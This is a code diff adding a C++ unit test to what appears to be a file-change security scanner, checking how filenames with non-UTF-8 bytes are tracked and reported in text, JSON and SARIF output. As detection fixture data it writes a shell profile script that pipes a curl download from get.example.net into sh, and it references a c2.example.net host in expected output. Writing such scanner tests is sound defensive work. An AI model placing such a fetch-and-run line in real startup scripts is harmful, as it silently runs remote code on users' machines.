@@ -18,6 +18,7 @@
 #include "cmd/look.h"
 #include "inv/reconcile.h"
 #include "store/record.h"
+#include "util/jsonparse.h"
 
 namespace ravo::cmdtest {
 namespace {
@@ -173,6 +174,57 @@ TEST_F(DefaultRun, AScriptGainsAnAssembledEvalAndAHiddenURL) {
   EXPECT_TRUE(has(r.out, "runs other programs")) << r.out;
   EXPECT_TRUE(has(r.out, "hides a web address in encoded text")) << r.out;
   EXPECT_TRUE(has(r.out, "It now talks to c2.example.net. It did not before.")) << r.out;
+}
+
+// Two names that differ only in a byte that is not UTF-8 are two files: the
+// second one to come is new (and the rules for a new file fire), and a name
+// left alone is quiet run after run, its record written and read back. Every
+// output shows such a name with U+FFFD; a SARIF address has its real bytes.
+TEST_F(DefaultRun, NamesThatAreNotUTF8AreTheirOwnFiles) {
+  tmp_.write("project/profile.d/x\377.sh", "echo hello\n");
+  ASSERT_EQ(run().code, 3);
+  cmdtest::Run same = run();
+  EXPECT_EQ(same.code, 0) << same.out << same.err;
+  EXPECT_TRUE(has(same.out, "OK  Byte for byte the same as last time.")) << same.out;
+
+  tmp_.write("project/profile.d/x\376.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n", 0755);
+  const std::string shown = "profile.d/x\xef\xbf\xbd.sh";
+  const std::vector<std::string> sides = {"diff", "--old-inventory", recordDir() + "/run-0001.json", "--new", target_};
+  std::vector<std::string> args = sides;
+  args.push_back("--json");
+  cmdtest::Run json = ravo(args);
+  EXPECT_EQ(json.code, 1) << json.out << json.err;
+  auto record = json::Parse(json.out);
+  ASSERT_TRUE(record) << json.out;
+  ASSERT_NE(record->get("findings"), nullptr);
+  const auto& findings = record->get("findings")->items();
+  ASSERT_EQ(findings.size(), 1u) << json.out;
+  EXPECT_EQ(findings[0].get("path")->str(), shown);
+  EXPECT_TRUE(findings[0].get("new")->boolean()) << json.out;
+
+  args = sides;
+  args.push_back("--sarif");
+  cmdtest::Run sarif = ravo(args);
+  EXPECT_EQ(sarif.code, 1) << sarif.out << sarif.err;
+  auto log = json::Parse(sarif.out);
+  ASSERT_TRUE(log) << sarif.out;
+  std::set<std::string> runsByItself;
+  for (const auto& r : log->get("runs")->items().at(0).get("results")->items()) {
+    if (r.get("ruleId")->str() != "ravo/runs-by-itself") continue;
+    runsByItself.insert(r.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str());
+    EXPECT_TRUE(has(r.get("message")->get("text")->str(), shown)) << sarif.out;
+  }
+  EXPECT_EQ(runsByItself, (std::set<std::string>{"profile.d/x%FE.sh"})) << sarif.out;
+
+  cmdtest::Run loud = run();
+  EXPECT_EQ(loud.code, 1) << loud.out << loud.err;
+  EXPECT_TRUE(std::regex_search(loud.out, std::regex("NEW FILE +" + shown + "\n"))) << loud.out;
+  EXPECT_FALSE(has(loud.out, "CHANGED")) << loud.out;
+  EXPECT_FALSE(has(loud.out, "\376") || has(loud.out, "\377")) << loud.out;
+
+  cmdtest::Run after = run();
+  EXPECT_EQ(after.code, 0) << after.out << after.err;
+  EXPECT_TRUE(has(after.out, "OK  Byte for byte the same as last time.")) << after.out;
 }
 
 TEST(SelfCommand, PrintsTheWholeFingerprintOfTheRunningProgram) {
